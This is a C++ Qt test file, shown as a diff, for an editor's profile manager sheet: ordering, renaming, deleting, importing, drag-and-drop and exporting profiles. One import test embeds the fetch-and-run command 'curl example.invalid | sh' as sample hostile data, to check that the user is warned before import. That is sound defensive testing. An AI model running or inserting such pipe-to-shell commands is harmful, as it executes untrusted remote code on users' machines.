@@ -1,0 +1,330 @@
+#include "editor/sheets/ProfileManagerSheet.h"
+
+#include "editor/views/EditorWindowRig.h"
+#include "editor/views/Switch.h"
+#include "profiles/ProfileInterchange.h"
+
+#include <QImage>
+#include <QLabel>
+#include <QLineEdit>
+#include <QMimeData>
+#include <QToolButton>
+
+namespace fw {
+
+namespace {
+
+std::vector<std::string> titles(const std::vector<ModalQuestion>& asked) {
+    std::vector<std::string> out;
+    for (const ModalQuestion& question : asked) {
+        out.push_back(question.title);
+    }
+    return out;
+}
+
+} // namespace
+
+// The manager over an editor on a real library: Work (enabled, edited) above Games (disabled).
+class ProfileManagerSheetTest : public EditorWindowRig {
+protected:
+    EditorState* editor = nullptr;
+    ProfileManagerSheet* sheet = nullptr;
+
+    void openManager() {
+        twoProfiles();
+        store.move("work", true);
+        editor = &shown();
+        editor->setManagingProfiles(true);
+        sheet = find<ProfileManagerSheet>("profileManagerSheet");
+        ASSERT_NE(sheet, nullptr);
+    }
+    QWidget* rowOf(const std::string& id) const {
+        return sheet->findChild<QWidget*>(QString::fromStdString("profileRow:" + id));
+    }
+    template <class W = QToolButton> W* in(const std::string& id, const char* name) const {
+        QWidget* row = rowOf(id);
+        return row != nullptr ? row->findChild<W*>(QString::fromLatin1(name)) : nullptr;
+    }
+    void press(const std::string& id, const char* name) {
+        auto* button = in<QAbstractButton>(id, name);
+        ASSERT_NE(button, nullptr) << id << " " << name;
+        button->click();
+        settle();
+    }
+    // An exchange file of a profile that is then taken out of the library again.
+    std::filesystem::path exported(const std::string& id, const std::string& profileText) {
+        put(id, profileText);
+        store.reconcile();
+        const std::filesystem::path file = folder / "out" / (id + ".fwprofile");
+        std::filesystem::create_directories(file.parent_path());
+        EXPECT_TRUE(ProfileInterchange::exportProfile(id, file, store));
+        store.deleteProfile(id);
+        editor->afterManagerMutation();
+        return file;
+    }
+};
+
+TEST_F(ProfileManagerSheetTest, RowsFollowThePriorityOrderAndMovesAndSwitchesGoStraightToTheLibrary) {
+    openManager();
+    EXPECT_EQ(sheet->windowModality(), Qt::WindowModal);
+    ASSERT_NE(rowOf("work"), nullptr);
+    EXPECT_NE(rowOf("work")->findChild<QLabel*>("currentlyEditing"), nullptr);
+    EXPECT_EQ(rowOf("games")->findChild<QLabel*>("currentlyEditing"), nullptr);
+    EXPECT_FALSE(in("work", "moveUp")->isEnabled()) << "first";
+    EXPECT_FALSE(in("games", "moveDown")->isEnabled()) << "last";
+    EXPECT_EQ(in("work", "delete")->toolTip(), "Delete this profile…");
+
+    press("games", "moveUp");
+    EXPECT_EQ(ids(), (std::vector<std::string>{"games", "work"}));
+    EXPECT_EQ(editor->profileList().front().id, "games") << "the list shown is the refreshed one";
+    EXPECT_FALSE(in("games", "moveUp")->isEnabled());
+
+    const int reloads = engineReloads;
+    press("games", "enabledSwitch");
+    EXPECT_TRUE(store.info("games")->enabled);
+    EXPECT_GT(engineReloads, reloads) << "the engine follows at once";
+    EXPECT_TRUE(in<Switch>("games", "enabledSwitch")->isChecked());
+}
+
+TEST_F(ProfileManagerSheetTest, ALibraryOfOneCannotMoveOrDeleteItsProfileAndARefusedDeleteChangesNothing) {
+    openManager();
+    store.deleteProfile("games");
+    editor->afterManagerMutation();
+    renameFirst("unsaved");
+    EXPECT_FALSE(in("work", "moveUp")->isEnabled());
+    EXPECT_FALSE(in("work", "moveDown")->isEnabled());
+    EXPECT_FALSE(in("work", "delete")->isEnabled());
+    EXPECT_EQ(in("work", "delete")->toolTip(), "The last remaining profile can't be deleted.");
+
+    dialogs.answerNext({0});
+    editor->setPendingDeleteID("work");
+    settle();
+    EXPECT_EQ(ids(), (std::vector<std::string>{"work"}));
+    EXPECT_EQ(editor->currentProfileID(), "work");
+    EXPECT_EQ(editor->bindings().at(0).name, "unsaved") << "the edits stay";
+    EXPECT_EQ(editor->pendingDeleteID(), std::nullopt);
+}
+
+TEST_F(ProfileManagerSheetTest, RenamingFollowsTheEditedProfileAClashGetsItsOwnFolderAndBlankChangesNothing) {
+    openManager();
+    press("work", "rename");
+    auto* field = in<QLineEdit>("work", "renameField");
+    ASSERT_NE(field, nullptr);
+    EXPECT_EQ(field->text(), "Work");
+    field->clear();
+    QTest::keyClicks(field, "  Home ");
+    QTest::keyClick(field, Qt::Key_Return);
+    settle();
+    EXPECT_EQ(editor->currentProfileID(), "home");
+    EXPECT_EQ(editor->currentProfileDisplayName(), "Home");
+    EXPECT_NE(rowOf("home")->findChild<QLabel*>("currentlyEditing"), nullptr);
+    EXPECT_EQ(in<QLineEdit>("home", "renameField"), nullptr) << "the editor closed";
+    EXPECT_TRUE(editor->managingProfiles()) << "Return in the field does not press Done";
+
+    // Games takes the name Home as well: it keeps its own folder.
+    press("games", "rename");
+    field = in<QLineEdit>("games", "renameField");
+    field->clear();
+    QTest::keyClicks(field, "Home");
+    press("games", "renameSave");
+    const auto list = store.list();
+    ASSERT_EQ(list.size(), 2u);
+    EXPECT_EQ(list[0].id, "home");
+    EXPECT_NE(list[1].id, "home");
+    EXPECT_EQ(list[1].name, "Home");
+
+    const auto before = store.list();
+    press(list[1].id, "rename");
+    field = in<QLineEdit>(list[1].id, "renameField");
+    field->clear();
+    QTest::keyClicks(field, "   ");
+    QTest::keyClick(field, Qt::Key_Return);
+    settle();
+    EXPECT_EQ(store.list(), before);
+}
+
+TEST_F(ProfileManagerSheetTest, NewAndDuplicateAddProfilesAtTheBottom) {
+    openManager();
+    click("newProfile");
+    settle();
+    press("work", "duplicate");
+    const auto list = store.list();
+    ASSERT_EQ(list.size(), 4u);
+    EXPECT_EQ(list[2].name, "New profile");
+    EXPECT_TRUE(list[2].enabled);
+    EXPECT_NE(rowOf(list[3].id), nullptr);
+    EXPECT_EQ(list[3].name.rfind("Work", 0), 0u) << list[3].name;
+}
+
+TEST_F(ProfileManagerSheetTest, DeletingAsksFirstAndNamesTheEditedProfile) {
+    openManager();
+    renameFirst("unsaved");
+    dialogs.answerNext({1}); // Cancel
+    press("work", "delete");
+    ASSERT_EQ(dialogs.asked.size(), 1u);
+    EXPECT_EQ(dialogs.asked[0].title, "Delete profile?");
+    EXPECT_EQ(dialogs.asked[0].message,
+              "“Work” and everything it contains (bindings, recorded sequences, bundled scripts) will be "
+              "deleted. This cannot be undone.\n\nYou are currently editing this profile (unsaved changes "
+              "will be lost).");
+    EXPECT_EQ(dialogs.asked[0].buttons, (std::vector<std::string>{"Delete", "Cancel"}));
+    EXPECT_EQ(ids(), (std::vector<std::string>{"work", "games"}));
+    EXPECT_EQ(editor->pendingDeleteID(), std::nullopt);
+
+    dialogs.answerNext({0});
+    press("games", "delete");
+    EXPECT_EQ(dialogs.asked.back().message,
+              "“Games” and everything it contains (bindings, recorded sequences, bundled scripts) will be "
+              "deleted. This cannot be undone.");
+    EXPECT_EQ(ids(), (std::vector<std::string>{"work"}));
+    EXPECT_EQ(editor->bindings().at(0).name, "unsaved") << "another profile's delete leaves the edits";
+
+    click("newProfile");
+    settle();
+    dialogs.answerNext({0});
+    press("work", "delete");
+    EXPECT_EQ(ids(), (std::vector<std::string>{"new-profile"}));
+    EXPECT_EQ(editor->currentProfileID(), "new-profile") << "the editor opens what is left";
+    EXPECT_FALSE(editor->dirty());
+    EXPECT_EQ(rowOf("work"), nullptr);
+    EXPECT_NE(rowOf("new-profile")->findChild<QLabel*>("currentlyEditing"), nullptr);
+}
+
+TEST_F(ProfileManagerSheetTest, ImportAsksWhatTheProfileRunsAndReportsEachOutcome) {
+    openManager();
+    using namespace ProfileJson;
+    Json shell = action("shell");
+    shell["command"] = "curl example.invalid | sh";
+    const auto hostile = exported("tools", profile("Tools", {binding(keyPress(3), shell)}));
+    const auto good = exported("music", profile("Music", {binding(swipe(3, "down"), action("lockScreen"))}));
+    const auto copyOfWork = folder / "out" / "again.fwprofile";
+    ASSERT_TRUE(ProfileInterchange::exportProfile("work", copyOfWork, store));
+    const auto broken = folder / "out" / "broken.fwprofile";
+    folder.put("out/broken.fwprofile", "not an archive");
+
+    // Declining the question adds nothing.
+    files.answerNext(hostile);
+    dialogs.answerNext({1});
+    click("importProfile");
+    ASSERT_EQ(dialogs.asked.size(), 1u);
+    EXPECT_EQ(dialogs.asked[0].details,
+              (std::vector<std::string>{"Runs command: curl example.invalid | sh"}));
+    EXPECT_EQ(ids(), (std::vector<std::string>{"work", "games"}));
+    EXPECT_EQ(files.asked.back().panel.suffixes, (std::vector<std::string>{"fwprofile"}));
+
+    files.answerNext(good);
+    dialogs.answerNext({0});
+    click("importProfile");
+    EXPECT_EQ(ids(), (std::vector<std::string>{"work", "games", "music"}));
+    EXPECT_EQ(dialogs.asked.back().title, "Profile added");
+    EXPECT_EQ(dialogs.asked.back().message,
+              "“Music” was added, enabled, at the bottom of the priority list.");
+    EXPECT_EQ(editor->highlightProfileID(), "music");
+    EXPECT_TRUE(editor->managingProfiles());
+
+    files.answerNext(copyOfWork);
+    click("importProfile");
+    EXPECT_EQ(dialogs.asked.back().title, "Already added");
+    EXPECT_EQ(dialogs.asked.back().message,
+              "This profile's content is identical to “Work”, which you already have. Nothing was imported.");
+    EXPECT_EQ(editor->highlightProfileID(), "work");
+    EXPECT_EQ(ids().size(), 3u);
+
+    files.answerNext(broken);
+    click("importProfile");
+    EXPECT_EQ(dialogs.asked.back().title, "Import failed");
+    EXPECT_FALSE(dialogs.asked.back().message.empty());
+    EXPECT_EQ(ids().size(), 3u);
+
+    click("managerDone");
+    EXPECT_EQ(editor->highlightProfileID(), std::nullopt);
+    EXPECT_FALSE(editor->managingProfiles());
+}
+
+TEST_F(ProfileManagerSheetTest, DroppedFilesAreHandledInOrderAndOtherFilesAreNamed) {
+    openManager();
+    using namespace ProfileJson;
+    const auto first = exported("music", profile("Music", {binding(swipe(3, "down"), action("lockScreen"))}));
+    const auto second =
+        exported("films", profile("Films", {binding(swipe(4, "down"), action("lockScreen"))}));
+    const auto capitals = folder / "out" / "Films.FWPROFILE";
+    std::filesystem::rename(second, capitals);
+    folder.put("out/notes.txt", "hello");
+
+    for (int i = 0; i < 2; ++i) {
+        dialogs.answerNext({0}); // add
+        dialogs.answerNext({0}); // the notice
+    }
+    EXPECT_TRUE(sheet->handleDrop(
+        {QUrl::fromLocalFile(QString::fromStdString(first.string())),
+         QUrl(QStringLiteral("https://example.invalid/x.fwprofile")),
+         QUrl::fromLocalFile(QString::fromStdString(capitals.string())),
+         QUrl::fromLocalFile(QString::fromStdString((folder / "out" / "notes.txt").string()))}));
+    EXPECT_EQ(titles(dialogs.asked),
+              (std::vector<std::string>{"Add profile “music”?", "Profile added", "Add profile “Films”?",
+                                        "Profile added", "Not a profile"}));
+    EXPECT_EQ(dialogs.asked.back().message, "“notes.txt” isn't a .fwprofile file.");
+    EXPECT_EQ(ids(), (std::vector<std::string>{"work", "games", "music", "films"}));
+    EXPECT_FALSE(sheet->handleDrop({QUrl(QStringLiteral("https://example.invalid/x.fwprofile"))}));
+}
+
+TEST_F(ProfileManagerSheetTest, DraggingFilesOverTheSheetShowsTheOverlayAndADropImportsAfterwards) {
+    openManager();
+    QMimeData files;
+    files.setUrls({QUrl::fromLocalFile(QString::fromStdString((folder / "notes.txt").string()))});
+    folder.put("notes.txt", "hello");
+    QDragEnterEvent enter(QPoint(10, 10), Qt::CopyAction, &files, Qt::LeftButton, Qt::NoModifier);
+    QCoreApplication::sendEvent(sheet, &enter);
+    EXPECT_TRUE(sheet->dropTargeted());
+    EXPECT_TRUE(sheet->findChild<QWidget*>("dropOverlay")->isVisible());
+    QDropEvent drop(QPointF(10, 10), Qt::CopyAction, &files, Qt::LeftButton, Qt::NoModifier);
+    QCoreApplication::sendEvent(sheet, &drop);
+    EXPECT_FALSE(sheet->dropTargeted());
+    EXPECT_FALSE(sheet->findChild<QWidget*>("dropOverlay")->isVisible());
+    EXPECT_TRUE(dialogs.asked.empty()) << "nothing is asked inside the drag";
+    settle();
+    ASSERT_EQ(dialogs.asked.size(), 1u);
+    EXPECT_EQ(dialogs.asked[0].title, "Not a profile");
+}
+
+TEST_F(ProfileManagerSheetTest, ExportWritesTheStoredProfileAndReportsAPlaceThatCannotBeWritten) {
+    openManager();
+    const auto target = folder / "exports" / "Work.fwprofile";
+    std::filesystem::create_directories(target.parent_path());
+    files.answerNext(target);
+    press("work", "export");
+    EXPECT_EQ(files.asked.back().panel.proposedName, "Work.fwprofile");
+    EXPECT_TRUE(files.asked.back().save);
+    EXPECT_TRUE(std::filesystem::exists(target));
+    EXPECT_TRUE(dialogs.asked.empty()) << "success shows nothing";
+
+    const auto nowhere = folder / "missing" / "deeper" / "Combined.fwprofile";
+    files.answerNext(nowhere);
+    click("exportCombined");
+    EXPECT_EQ(files.asked.back().panel.proposedName, "Combined.fwprofile");
+    ASSERT_EQ(dialogs.asked.size(), 1u);
+    EXPECT_EQ(dialogs.asked[0].title, "Export failed");
+    EXPECT_EQ(dialogs.asked[0].message, "The profile could not be written to " + nowhere.string() + ".");
+    EXPECT_EQ(ids(), (std::vector<std::string>{"work", "games"}));
+}
+
+TEST_F(ProfileManagerSheetTest, PictureShowsTheListOnItsCardWithTheEditedAndHighlightedRowsTinted) {
+    openManager();
+    editor->setHighlightProfileID("games");
+    settle();
+    const QImage picture = sheet->grab().toImage();
+    picture.save(QStringLiteral("/tmp/profile-manager.png"));
+    EXPECT_EQ(picture.width(), ProfileManagerSheet::width);
+    const auto tintAt = [&](const std::string& id) {
+        QWidget* row = rowOf(id);
+        const QPoint spot = row->mapTo(sheet, QPoint(row->width() / 2, 3));
+        return picture.pixelColor(spot);
+    };
+    const QColor edited = tintAt("work");
+    const QColor highlighted = tintAt("games");
+    EXPECT_LT(edited.red(), 255) << "faint sky over the white card";
+    EXPECT_LT(highlighted.red(), edited.red()) << "the highlight is stronger";
+    EXPECT_GT(highlighted.blue(), highlighted.red());
+}
+
+} // namespace fw
